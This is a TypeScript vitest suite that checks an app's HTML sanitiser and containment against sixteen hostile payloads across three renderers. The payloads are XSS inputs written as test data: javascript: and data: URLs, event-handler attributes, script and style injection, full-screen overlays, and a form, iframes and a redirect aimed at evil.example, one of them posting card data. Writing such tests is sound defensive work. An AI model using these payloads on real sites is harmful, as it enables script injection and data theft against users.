// @vitest-environment jsdom
// One table of hostile back-end HTML, run against every place that shows back-end HTML: the
// renderer itself, the full-page HTML screen and the offer banner. Whatever the HTML holds, none
// of them lets it restyle the app, navigate it away, run code, frame other pages or lay anything
// over the rest of the screen: what it positions and stacks stays inside its own box.
import { screen, waitFor } from '@testing-library/react';
import type { ReactNode } from 'react';
import { ContentArgument } from '@/models/argument_models';
import { dashboardWithOffer } from '@/test/offer_fixtures';
import { renderThemed } from '@/test/render';
import { HtmlContentView } from '@/views/shared/html_content_view';
import { OfferBanner } from '@/views/tabs/offer_banner';
import { HtmlWidget } from './html_widget';

/**
 * Every payload carries this text once. Finding it proves that the HTML was really drawn; without
 * it, the checks that something is absent would also pass on an empty box.
 */
const MARK = 'hostile-marker';

/** Each case: back-end HTML, and what must hold of the box it is shown in. */
const HOSTILE: Array<[string, string, (box: HTMLElement) => void]> = [
  [
    'a fixed block over the whole screen',
    `<div id="overlay" style="position: fixed; inset: 0; z-index: 2147483647; background: red">${MARK}</div>`,
    (box) => {
      // The element and its text have to survive; only the position declaration goes. An inline
      // style without that property reads as an empty string.
      const overlay = box.querySelector<HTMLElement>('#overlay');
      expect(overlay?.textContent).toBe(MARK);
      expect(overlay?.style.position).toBe('');
    },
  ],
  [
    'a sticky bar',
    `<div id="bar" style="position:sticky;top:0;color:blue">${MARK}</div>`,
    (box) => {
      const bar = box.querySelector<HTMLElement>('#bar');
      expect(bar?.style.position).toBe('');
      // The harmless part of the style stays.
      expect(bar?.style.color).toBe('blue');
    },
  ],
  [
    'a fixed block in capitals, among other declarations',
    `<p id="p" style="color:red; POSITION:FIXED; top:0">${MARK}</p>`,
    (box) => expect(box.querySelector<HTMLElement>('#p')?.style.position).toBe(''),
  ],
  [
    'an absolute overlay (placed inside the box, which contains it)',
    `<div id="abs" style="position:absolute;top:-500px;left:0;width:100vw;height:200vh">${MARK}</div>`,
    (box) => expect(box.querySelector<HTMLElement>('#abs')?.style.position).toBe('absolute'),
  ],
  [
    'a huge z-index (stacked inside the box)',
    `<div id="z" style="position:relative;z-index:2147483647">${MARK}</div>`,
    (box) => expect(box.querySelector('#z')?.textContent).toBe(MARK),
  ],
  [
    'a style element',
    `<style>body { display: none } .MuiTabs-root { visibility: hidden }</style><p>${MARK}</p>`,
    (box) => {
      expect(box.querySelector('style')).toBeNull();
      // Dropping the tag is not enough: its CSS must not turn up elsewhere in the body either, for
      // instance as plain text.
      expect(document.body.innerHTML).not.toContain('visibility: hidden');
    },
  ],
  [
    'a form that would post away',
    `<form action="https://evil.example/steal" method="post"><input name="card"><button formaction="javascript:alert(1)">${MARK}</button></form>`,
    (box) => {
      // The form and its target go, yet the marker inside its button still has to show, so the
      // content outlives the element around it.
      expect(box.querySelector('form')).toBeNull();
      expect(box.querySelector('[action], [formaction]')).toBeNull();
    },
  ],
  [
    'a javascript: link',
    `<a id="a" href="javascript:alert(1)">${MARK}</a>`,
    (box) => expect(box.querySelector('#a')?.hasAttribute('href')).toBe(false),
  ],
  [
    'a javascript: link in odd case and blanks',
    `<a id="a" href="  JaVaScRiPt:alert(1)">${MARK}</a>`,
    (box) => expect(box.querySelector('#a')?.hasAttribute('href')).toBe(false),
  ],
  [
    'a data: link and a data: picture',
    `<a id="a" href="data:text/html,<script>alert(1)</script>">${MARK}</a><img id="i" src="data:image/svg+xml,<svg onload=alert(1)>">`,
    (box) => {
      // Both elements stay and lose only the address that used the data scheme.
      expect(box.querySelector('#a')?.hasAttribute('href')).toBe(false);
      expect(box.querySelector('#i')?.hasAttribute('src')).toBe(false);
    },
  ],
  [
    'a picture with a srcset',
    `<img id="i" src="https://cdn.example/a.png" srcset="javascript:alert(1) 1x, https://evil.example/b.png 2x"><p>${MARK}</p>`,
    (box) => {
      // A browser may prefer a `srcset` candidate over `src`, so the whole attribute has to go
      // while the plain https source stays.
      expect(box.querySelector('#i')?.getAttribute('src')).toBe('https://cdn.example/a.png');
      expect(box.querySelector('[srcset]')).toBeNull();
    },
  ],
  [
    'event handlers',
    `<p id="p" onclick="alert(1)" onmouseover="alert(2)">${MARK}</p><img src="x" onerror="alert(3)"><svg onload="alert(4)"></svg>`,
    (box) => {
      // Sweeps every element in the box instead of naming handlers, so the check covers click,
      // mouse, error and load alike. Comparing with an empty list makes a failure print the names
      // that got through.
      for (const element of box.querySelectorAll('*')) {
        expect(element.getAttributeNames().filter((name) => name.startsWith('on'))).toEqual([]);
      }
    },
  ],
  [
    'frames and plug-ins',
    `<iframe src="https://evil.example"></iframe><object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x"><p>${MARK}</p>`,
    (box) => expect(box.querySelector('iframe, object, embed')).toBeNull(),
  ],
  [
    'a script',
    `<script>window.hacked = true</script><p>${MARK}</p>`,
    (box) => expect(box.querySelector('script')).toBeNull(),
  ],
  [
    'a redirect, a base address and a stylesheet',
    `<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/s.css"><p>${MARK}</p>`,
    (box) => expect(box.querySelector('meta, base, link')).toBeNull(),
  ],
  [
    'an SVG link to script',
    `<svg><a id="s" xlink:href="javascript:alert(1)"><text>${MARK}</text></a></svg>`,
    (box) => {
      const link = box.querySelector('#s');
      // The address may sit under either attribute name, and the link itself may be gone. With no
      // link both lookups give undefined, and the last fallback turns that into the null the check
      // expects.
      expect(link?.getAttribute('xlink:href') ?? link?.getAttribute('href') ?? null).toBeNull();
    },
  ],
];

/** The CSS text the page's style sheets give one of the element's classes. */
function rulesOf(element: HTMLElement): string {
  // Joins the text of all style tags in the document, since the box's rules can be in any of them.
  const css = [...document.querySelectorAll('style')]
    .map((tag) => tag.textContent ?? '')
    .join('\n');
  // For a class `a`, the pattern takes `color:red` out of `.a{color:red}`. The brace must follow
  // the name directly, so rules such as `.a:hover{...}` or `.a p{...}` are left out and only what
  // applies to the element itself is returned.
  return [...element.classList]
    .flatMap((name) => [...css.matchAll(new RegExp(`\\.${name}\\{([^}]*)\\}`, 'g'))])
    .map((match) => match[1])
    .join(';');
}

/**
 * These three rules hold whatever the sanitised HTML still positions. Layout and paint containment
 * make the box the containing block for positioned content and clip what would spill out;
 * isolation gives it its own stacking context, so a z-index of 2147483647 competes only inside it.
 * The test DOM does no layout, so the rules are checked as text, in the compact form of the style
 * tags, without a blank after the colon.
 */
function expectContained(box: HTMLElement): void {
  const rules = rulesOf(box);
  expect(rules).toContain('contain:layout paint');
  expect(rules).toContain('isolation:isolate');
  expect(rules).toContain('position:relative');
}

/**
 * Each builder is async because the banner first has to await a dashboard model holding the offer;
 * the other two simply follow the same shape.
 */
const RENDERERS: Array<[string, (html: string) => Promise<ReactNode>]> = [
  ['the HTML renderer', async (html) => <HtmlWidget html={html} />],
  [
    'the full-page HTML screen',
    async (html) => (
      <HtmlContentView argument={new ContentArgument({ type: 'TEXT', htmlBody: html })} />
    ),
  ],
  ['the offer banner', async (html) => <OfferBanner model={await dashboardWithOffer(html)} />],
];

// Runs the full cross product: 3 renderers times 16 payloads gives 48 tests. A new row in either
// table is tried against all of the other.
describe.each(RENDERERS)('%s', (_renderer, build) => {
  it.each(HOSTILE)('with %s', async (_name, html, check) => {
    const { container } = renderThemed(await build(html));
    // The box may appear only after a later render. The expectation inside throws while it is
    // missing, which makes `waitFor` try again, and the cast after it is then sound.
    const box = await waitFor(() => {
      const found = container.querySelector<HTMLElement>('[data-html-box]');
      expect(found).not.toBeNull();
      return found as HTMLElement;
    });
    // Waits for the content as well, since the box can exist before its HTML does. This lookup
    // fails on more than one match, so a payload must show the marker in a single element.
    await screen.findByText(MARK, { exact: false });
    // The HTML is drawn inside the box, the one box it is shown in.
    expect(container.querySelectorAll('[data-html-box]')).toHaveLength(1);
    // The lookup above searches the whole page; this ties the marker to the box.
    expect(box.textContent).toContain(MARK);
    check(box);
    expectContained(box);
    // The script payload would set this flag. Nothing resets it between cases, so once set it
    // would fail the later ones too.
    expect((window as { hacked?: boolean }).hacked).toBeUndefined();
  });
});
